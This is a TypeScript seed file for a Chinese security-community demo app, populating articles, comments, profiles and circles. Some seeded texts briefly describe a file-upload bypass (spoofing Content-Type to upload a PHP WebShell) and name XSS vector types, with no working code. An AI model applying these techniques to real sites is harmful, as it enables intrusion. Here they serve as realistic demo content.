  // The demo account's own articles still waiting for review: only the author sees them.
  {
    key: 'lin-tunnel',
    author: 'lin',
    cate: '渗透测试',
    layout: 'text',
    status: ArticleStatus.review,
    age: 10 * MINUTE,
    readers: 0,
    likes: 0,
    title: '内网渗透学习笔记（一）：代理与隧道',
    intro: '',
    body: [
      '最近在靶场练习内网渗透，整理一下代理与隧道相关的笔记：正向代理与反向代理的区别、SOCKS 代理的搭建，以及在只能出 DNS 的环境下如何建立隧道。',
      '后续会继续整理凭据获取和横向移动部分。',
    ],
  },
  {
    key: 'lin-upload',
    author: 'lin',
    cate: '漏洞分析',
    layout: 'single',
    pics: ['bug-red'],
    status: ArticleStatus.review,
    age: 2 * HOUR,
    readers: 0,
    likes: 0,
    title: '某开源 CMS 文件上传绕过分析',
    intro: '后台上传功能只校验了 Content-Type，改一个请求头就能上传 WebShell。已通知维护者修复。',
    body: [
      '在本地搭建该 CMS 做代码审计时发现，后台的附件上传功能只检查了请求中的 Content-Type，没有校验文件扩展名和内容。',
      '修改请求头为 image/png 后即可上传 PHP 文件并访问执行。该问题已报告给项目维护者，在修复版本发布之前不公开利用细节。',
    ],
  },
];

interface CommentSeed {
  article: string;
  user: Author;
  /** How long ago, as a share of the article's age. */
  at: number;
  text: string;
  replies?: [Author, string][];
}

const COMMENTS: CommentSeed[] = [
  {
    article: 'log4shell',
    user: 'qiang',
    at: 0.7,
    text: '上周刚在一台老的监控系统上发现了这个问题，出口限制真的很重要。',
    replies: [
      ['jie', '是的，很多时候补丁打不上，出口白名单反而是最后一道防线。'],
      ['lin', '请问删除 JndiLookup 类之后需要重启服务吗？'],
      ['jie', '@安全研究员小林 需要重启，类已经加载到内存里了。'],
    ],
  },
  { article: 'log4shell', user: 'zhou', at: 0.4, text: '补充一点：WAF 规则很容易被各种嵌套写法绕过，不能只靠它。' },
  {
    article: 'xss',
    user: 'lin',
    at: 0.8,
    text: '在 App 里打开这篇文章，确实没有弹窗，过滤是生效的。',
    replies: [['jie', '对，这篇就是专门用来做回归测试的。']],
  },
  {
    article: 'xss',
    user: 'red',
    at: 0.5,
    text: '建议再加一个 SVG 里的 onload 载荷，很多过滤器会漏掉。',
    replies: [
      ['jie', '好主意，下个版本补上。'],
      ['yu', '还有 iframe 的 srcdoc，也是常见的漏网之鱼。'],
      ['zhou', '以及 style 里的 expression，老 IE 时代的经典。'],
      ['red', '哈哈，这就越列越长了。'],
    ],
  },
  {
    article: 'redteam',
    user: 'qiang',
    at: 0.6,
    text: '“告警有了，缺的是有人看”，太真实了。',
    replies: [['red', '所以现在我们做演练都会把告警响应时间也算进评分。']],
  },
  { article: 'redteam', user: 'data', at: 0.3, text: '共享目录里的明文密码真是防不胜防，有没有好的扫描工具推荐？' },
  {
    article: 'baseline',
    user: 'lin',
    at: 0.5,
    text: '收藏了，正好下周要做一批服务器的整改。',
    replies: [
      ['qiang', '有问题随时交流，记得先在测试机上验证 SSH 配置，别把自己锁在外面。'],
      ['lin', '好的，谢谢！'],
    ],
  },
  { article: 'rsa', user: 'jie', at: 0.7, text: '总结得很全，维纳攻击那部分能不能再展开讲讲连分数？' },
  {
    article: 'rsa',
    user: 'lin',
    at: 0.4,
    text: '我按文章把几种攻击都实现了一遍，比赛时真的快了很多。',
    replies: [['yu', '太好了！下一篇准备写格基规约相关的题型。']],
  },
  {
    article: 'k8s',
    user: 'zhou',
    at: 0.5,
    text: '默认拒绝的网络策略上线时业务方没有意见吗？',
    replies: [['qiang', '先观察模式跑了两周，把依赖关系都梳理清楚才切的。']],
  },
  { article: 'src-first', user: 'jie', at: 0.6, text: '越权确实是新手最容易出成果的方向，加油！' },
  {
    article: 'src-first',
    user: 'zhou',
    at: 0.3,
    text: '报告写得很规范，尤其是只用自己的测试数据这一点。',
    replies: [['lin', '谢谢前辈鼓励！']],
  },
  { article: 'weekly', user: 'qiang', at: 0.5, text: 'VPN 那个漏洞我们昨晚已经连夜升级了。' },
  {
    article: 'mining',
    user: 'data',
    at: 0.6,
    text: '请问如果 ps 被替换了，用什么方法确认进程？',
    replies: [['qiang', '可以直接读 /proc 目录，或者用静态编译的 busybox。']],
  },
];

/** Who follows whom. The demo account follows four writers, so its follow feed spans two pages. */
const FOLLOWS: [Author, Author[]][] = [
  ['lin', ['jie', 'zhou', 'qiang', 'red']],
  ['jie', ['lin', 'zhou', 'yu']],
  ['zhou', ['jie', 'red']],
  ['yu', ['lin', 'jie', 'news']],
  ['qiang', ['data', 'jie']],
  ['data', ['qiang', 'news']],
  ['red', ['zhou', 'jie']],
];

const LIKES: [Author, string[]][] = [
  ['lin', ['log4shell', 'redteam', 'dengbao', 'rsa']],
  ['jie', ['redteam', 'src-first', 'k8s']],
  ['zhou', ['log4shell', 'xss', 'mining']],
  ['yu', ['log4shell', 'baseline']],
];

const FAVOURITES: [Author, string[]][] = [
  ['lin', ['log4shell', 'fastjson', 'baseline']],
  ['jie', ['k8s']],
];

/**
 * Profile fields of the seeded people. The certified ones hold the matching approved certification
 * (seeds/personal.ts); 阿杰's application still waits for review and 小雨 never applied, so neither is
 * certified and the circle creation refusal can be seen.
 */
const PROFILES: Record<Author, { userType: UserType; sex: string; birthday: string; address: string; labels: string[] }> = {
  lin: { userType: UserType.personal, sex: '男', birthday: '1996-04-12', address: '广东省/深圳市/南山区', labels: ['SRC新星', 'Web安全', '年度活跃作者'] },
  // Seven labels, so the palette of the label chips comes round again.
  jie: {
    userType: UserType.none,
    sex: '男',
    birthday: '1993-09-03',
    address: '浙江省/杭州市/西湖区',
    labels: ['白帽子', '漏洞挖掘', 'SRC名人堂', '代码审计', 'CTF', '安全讲师', '开源贡献者'],
  },
  zhou: { userType: UserType.institution, sex: '男', birthday: '1985-11-20', address: '北京市/北京市/海淀区', labels: ['内网渗透', '红队', '认证讲师'] },
  yu: { userType: UserType.none, sex: '女', birthday: '2001-06-18', address: '四川省/成都市/武侯区', labels: ['CTF', '逆向工程', '密码学'] },
  qiang: { userType: UserType.personal, sex: '男', birthday: '1988-02-27', address: '江苏省/南京市/玄武区', labels: ['安全运维', '应急响应'] },
  data: { userType: UserType.institution, sex: '', birthday: '', address: '上海市/上海市/浦东新区', labels: ['数据合规'] },
  red: { userType: UserType.personal, sex: '', birthday: '', address: '', labels: ['红队'] },
  news: { userType: UserType.institution, sex: '', birthday: '', address: '', labels: [] },
};

interface CircleSeed {
  name: string;
  owner: Author;
  intro: string;
  cover: string;
  age: number;
  /** Approved unless said otherwise. */
  status?: CircleStatus;
  type?: typeof UserType.personal | typeof UserType.institution;
  members: Author[];
  waiting: Author[];
  /** Article keys, put into the circle a while after they were written. */
  posts: string[];
  /** Posts listed under "精华". */
  featured: string[];
}

const CIRCLES: CircleSeed[] = [
  {
    name: 'Web 安全研习社',
    owner: 'jie',
    cover: pic('bug-red'),
    age: 180 * DAY,
    intro: '分享 Web 漏洞案例、挖洞思路与 SRC 经验，欢迎新手提问。',
    members: ['lin', 'zhou', 'yu'],
    waiting: [],
    posts: ['log4shell', 'jwt', 'fastjson', 'sqli-video', 'cors', 'src-first'],
    featured: ['log4shell', 'jwt'],
  },
  {
    name: '内网渗透交流圈',
    owner: 'zhou',
    cover: pic('network-purple'),
    age: 120 * DAY,
    type: UserType.institution,
    intro: '域渗透、横向移动、权限维持，仅讨论授权测试中的技术。',
    members: ['red', 'jie'],
    waiting: ['lin'],
    posts: ['kerberos', 'redteam', 'privesc', 'ad-surface', 'burp', 'wpa2'],
    featured: ['redteam', 'kerberos'],
  },
  {
    name: 'CTF 训练营',
    owner: 'yu',
    cover: pic('flag-ctf'),
    age: 90 * DAY,
    intro: '每周一道题，赛后一起复盘，Web、PWN、逆向、密码学都有。',
    members: ['jie'],
    waiting: [],
    posts: ['ssrf', 'ghidra', 'rsa', 'awd', 'rop'],
    featured: ['rsa', 'ghidra'],
  },
  {
    name: '安全运维互助组',
    owner: 'qiang',
    cover: pic('cloud-teal'),
    age: 60 * DAY,
    intro: '基线加固、日志平台、应急响应，运维同学互相帮忙。',
    members: ['data'],
    waiting: ['zhou'],
    posts: ['baseline', 'waf', 'elk', 'k8s', 'mining', 'nftables'],
    featured: ['baseline', 'k8s'],
  },
  {
    name: '漏洞挖掘新手村',
    owner: 'lin',
    cover: pic('lock-blue'),
    age: 45 * DAY,
    intro: '从第一个漏洞开始：SRC 规则解读、报告写作与复现技巧，新手互相督促。',
    members: ['yu', 'qiang', 'red'],
    waiting: ['jie', 'data'],
    posts: ['src-first', 'dirscan', 'subdomain', 'jwt'],
    featured: ['src-first'],
  },
  {
    name: '数据安全合规圈',
    owner: 'data',
    cover: pic('database-indigo'),
    age: 30 * DAY,
    type: UserType.institution,
    intro: '个人信息保护、数据出境、分类分级，法规解读与落地经验。',
    members: ['news', 'lin', 'qiang'],
    waiting: ['red'],
    posts: ['export', 'classify', 'db-audit', 'biometric', 'masking'],
    featured: ['db-audit', 'export'],
  },
  {
    name: 'AI 安全攻防',
    owner: 'lin',
    cover: pic('radar-cyan'),
    age: 2 * DAY,
    status: CircleStatus.review,
    intro: '大模型提示注入、越狱与数据投毒，新圈子等待平台审核。',
    members: [],
    waiting: [],
    posts: [],
    featured: [],
  },
];

function articleHtml(seed: ArticleSeed): string {
  const blocks = seed.body.map((b) => (b.startsWith('<') ? b : `<p>${escapeHtml(b)}</p>`));
  if (seed.layout !== 'video' && seed.pics?.length) {
    // Pictures go after the opening paragraph, where an author would usually place them.
    const figures = seed.pics.map((p) => `<p><img src="${pic(p)}" alt=""></p>`);
    blocks.splice(1, 0, ...figures);
  }
  return blocks.join('\n');
}

function layoutColumns(seed: ArticleSeed): { flag: ArticleFlag; imgurl: string; imgs: string | null; dataurl: string } {
  const pics = (seed.pics ?? []).map(pic);
  const cover = pics[0] ?? '';
  switch (seed.layout) {
    case 'video':
      return { flag: 'video', imgurl: cover, imgs: null, dataurl: SEED_VIDEO };
    case 'single':
    case 'grid':
      return { flag: 'article', imgurl: cover, imgs: JSON.stringify(pics), dataurl: '' };
    case 'cover':
      return { flag: 'article', imgurl: cover, imgs: null, dataurl: '' };
    case 'text':
      return { flag: 'article', imgurl: '', imgs: null, dataurl: '' };
  }
}

/** A user's mark on a row: a follow, a like or a favourite, with its time. */
type Mark = [userId: number, targetId: number, at: string];

type SeededArticle = ReturnType<typeof layoutColumns> & {
  user_id: number;
  cate_id: number;
  title: string;
  intro: string;
  content: string;
  content_text: string;
  status: ArticleStatus;
  readers: number;
  likes: number;
  created_at: string;
  updated_at: string;
};

/**
 * The article categories, which publishing needs whoever writes and which need nobody: added to a
 * database that has none, in every mode.
 */
export function seedCategories(db: Database.Database): void {
  const categoryCount = db.prepare<[], CountRow>('SELECT COUNT(*) AS n FROM article_categories');
  const insertCategory = db.prepare<[name: string, sort: number]>('INSERT INTO article_categories (name, sort) VALUES (?, ?)');
  db.transaction(() => {
    if ((categoryCount.get()?.n ?? 0) > 0) return;
    CATEGORY_NAMES.forEach((name, i) => insertCategory.run(name, i + 1));
  })();
}

/**
 * Fills the article side of an empty community: its writers, articles, comments, follows, likes,
 * favourites and circles. The articles are the demo accounts' and the writers', who sign in with the
 * demo password, so this is for development mode only. Runs once: a database with articles is left alone.
 */
export async function seedContent(db: Database.Database, demoPassword: string, now: number): Promise<void> {
  const articleCount = db.prepare<[], CountRow>('SELECT COUNT(*) AS n FROM articles');
  const seeded = () => (articleCount.get()?.n ?? 0) > 0;
  if (seeded()) return;

  // The content writers sign in with their user name and the demo password, like the demo accounts.
  const authors = await Promise.all(CONTENT_AUTHORS.map(async (a) => ({ ...a, hash: await hashPassword(demoPassword) })));

  const at = (ago: number) => localStamp(now - ago);
  const insertUser = db.prepare<[username: string, nickname: string, face: string, hash: string, signature: string, at: string]>(
    `INSERT OR IGNORE INTO users (username, phone, nickname, face, password_hash, signature, created_at)
     VALUES (?, NULL, ?, ?, ?, ?, ?)`,
  );
  const userId = db.prepare<[username: string], { id: number }>('SELECT id FROM users WHERE username = ?');
  const categoryRows = db.prepare<[], { id: number; name: string }>('SELECT id, name FROM article_categories');
  const insertArticle = db.prepare<SeededArticle>(
    `INSERT INTO articles (user_id, cate_id, flag, title, intro, content, content_text, imgurl, imgs, dataurl,
       status, readers, likes, created_at, updated_at)
     VALUES (@user_id, @cate_id, @flag, @title, @intro, @content, @content_text, @imgurl, @imgs, @dataurl,
       @status, @readers, @likes, @created_at, @updated_at)`,
  );
  const insertComment = db.prepare<[articleId: number, userId: number, parentId: number | null, text: string, at: string]>(
    `INSERT INTO comments (target_type, target_id, user_id, parent_id, content, created_at)
     VALUES ('article', ?, ?, ?, ?, ?)`,
  );
  const insertFollow = db.prepare<Mark>('INSERT OR IGNORE INTO follows (follower_id, followee_id, created_at) VALUES (?, ?, ?)');
  const insertLike = db.prepare<Mark>('INSERT OR IGNORE INTO article_likes (user_id, article_id, created_at) VALUES (?, ?, ?)');
  const insertFav = db.prepare<Mark>(`INSERT OR IGNORE INTO favourites (user_id, target_type, target_id, created_at) VALUES (?, 'article', ?, ?)`);
  const insertCircle = db.prepare<[name: string, ownerId: number, intro: string, cover: string, status: number, type: number, at: string]>(
    'INSERT INTO circles (name, owner_id, intro, cover, status, circle_type, created_at) VALUES (?, ?, ?, ?, ?, ?, ?)',
  );
  const insertPost = db.prepare<[circleId: number, articleId: number, userId: number, at: string, featured: number]>(
    'INSERT OR IGNORE INTO circle_articles (circle_id, article_id, user_id, created_at, featured) VALUES (?, ?, ?, ?, ?)',
  );
  const updateProfile = db.prepare<[userType: number, sex: string, birthday: string, address: string, labels: string, id: number]>(
    'UPDATE users SET user_type = ?, sex = ?, birthday = ?, address = ?, labels = ? WHERE id = ?',
  );
  const insertApplication = db.prepare<[circleId: number, userId: number, state: number, createdAt: string, updatedAt: string]>(
    `INSERT OR IGNORE INTO circle_applications (circle_id, user_id, state, created_at, updated_at) VALUES (?, ?, ?, ?, ?)`,
  );

  db.transaction(() => {
    // Re-checked inside the transaction: another seed may have finished while we were hashing.
    if (seeded()) return;
    for (const a of authors) insertUser.run(a.username, a.nickname, a.face, a.hash, a.signature, at(400 * DAY));

    // Rows whose people are missing (a database whose demo accounts were never created) are skipped.
    const users = new Map<Author, number>();
    for (const [key, username] of Object.entries(AUTHOR_USERNAMES) as [Author, string][]) {
      const row = userId.get(username);
      if (row) users.set(key, row.id);
    }

    seedCategories(db);
    const categories = new Map<string, number>(categoryRows.all().map((c) => [c.name, c.id]));

    const likeRows = new Map<string, number>();
    for (const [, keys] of LIKES) for (const k of keys) likeRows.set(k, (likeRows.get(k) ?? 0) + 1);

    const articles = new Map<string, { id: number; age: number }>();
    for (const seed of ARTICLES) {
      const author = users.get(seed.author);
      // A category renamed since it was first seeded leaves its articles out, like a missing author.
      const category = categories.get(seed.cate);
      if (author === undefined || category === undefined) continue;
      const content = articleHtml(seed);
      const written = at(seed.age);
      const { lastInsertRowid } = insertArticle.run({
        user_id: author,
        cate_id: category,
        ...layoutColumns(seed),
        title: seed.title,
        intro: seed.intro,
        content,
        content_text: plainText(content),
        status: seed.status ?? ArticleStatus.published,
        readers: seed.readers,
        likes: seed.likes + (likeRows.get(seed.key) ?? 0),
        created_at: written,
        updated_at: written,
      });
      articles.set(seed.key, { id: Number(lastInsertRowid), age: seed.age });
    }

    for (const c of COMMENTS) {
      const article = articles.get(c.article);
      const writer = users.get(c.user);
      if (!article || writer === undefined) continue;
      const ago = Math.max(MINUTE, Math.round(article.age * c.at));
      const parent = Number(insertComment.run(article.id, writer, null, c.text, at(ago)).lastInsertRowid);
      // Each reply comes a while after the one before it.
      (c.replies ?? []).forEach(([who, text], i) => {
        const replier = users.get(who);
        if (replier === undefined) return;
        insertComment.run(article.id, replier, parent, text, at(Math.max(0, Math.round(ago * 0.6 ** (i + 1)))));
      });
    }

    for (const [who, whom] of FOLLOWS) {
      const follower = users.get(who);
      if (follower === undefined) continue;
      whom.forEach((w, i) => {
        const followee = users.get(w);
        if (followee !== undefined) insertFollow.run(follower, followee, at((30 + i * 7) * DAY));
      });
    }

    const marks = (list: [Author, string[]][], insert: typeof insertLike) => {
      for (const [who, keys] of list) {
        const user = users.get(who);
        if (user === undefined) continue;
        for (const k of keys) {
          const article = articles.get(k);
          if (article) insert.run(user, article.id, at(Math.round(article.age / 2)));
        }
      }
    };
    marks(LIKES, insertLike);
    marks(FAVOURITES, insertFav);

    for (const [who, p] of Object.entries(PROFILES) as [Author, (typeof PROFILES)[Author]][]) {
      const user = users.get(who);
      if (user !== undefined) updateProfile.run(p.userType, p.sex, p.birthday, p.address, JSON.stringify(p.labels), user);
    }

    for (const c of CIRCLES) {
      const owner = users.get(c.owner);
      if (owner === undefined) continue;
      const status = c.status ?? CircleStatus.approved;
      const circleId = Number(insertCircle.run(c.name, owner, c.intro, c.cover, status, c.type ?? UserType.personal, at(c.age)).lastInsertRowid);
      const join = (list: Author[], state: number) =>
        list.forEach((m, i) => {
          const member = users.get(m);
          const when = at(Math.round(c.age / (i + 2)));
          if (member !== undefined) insertApplication.run(circleId, member, state, when, when);
        });
      join(c.members, ApplicationState.member);
      join(c.waiting, ApplicationState.waiting);
      // An author in the circle shared their own article; the owner brought in the others.
      const inside = new Set([c.owner, ...c.members]);
      for (const key of c.posts) {
        const article = articles.get(key);
        const seed = ARTICLES.find((a) => a.key === key);
        if (!article || !seed) continue;
        const poster = users.get(inside.has(seed.author) ? seed.author : c.owner) ?? owner;
        const when = at(Math.round(Math.min(article.age, c.age) * 0.9));
        insertPost.run(circleId, article.id, poster, when, c.featured.includes(key) ? 1 : 0);
      }
    }
  })();
}
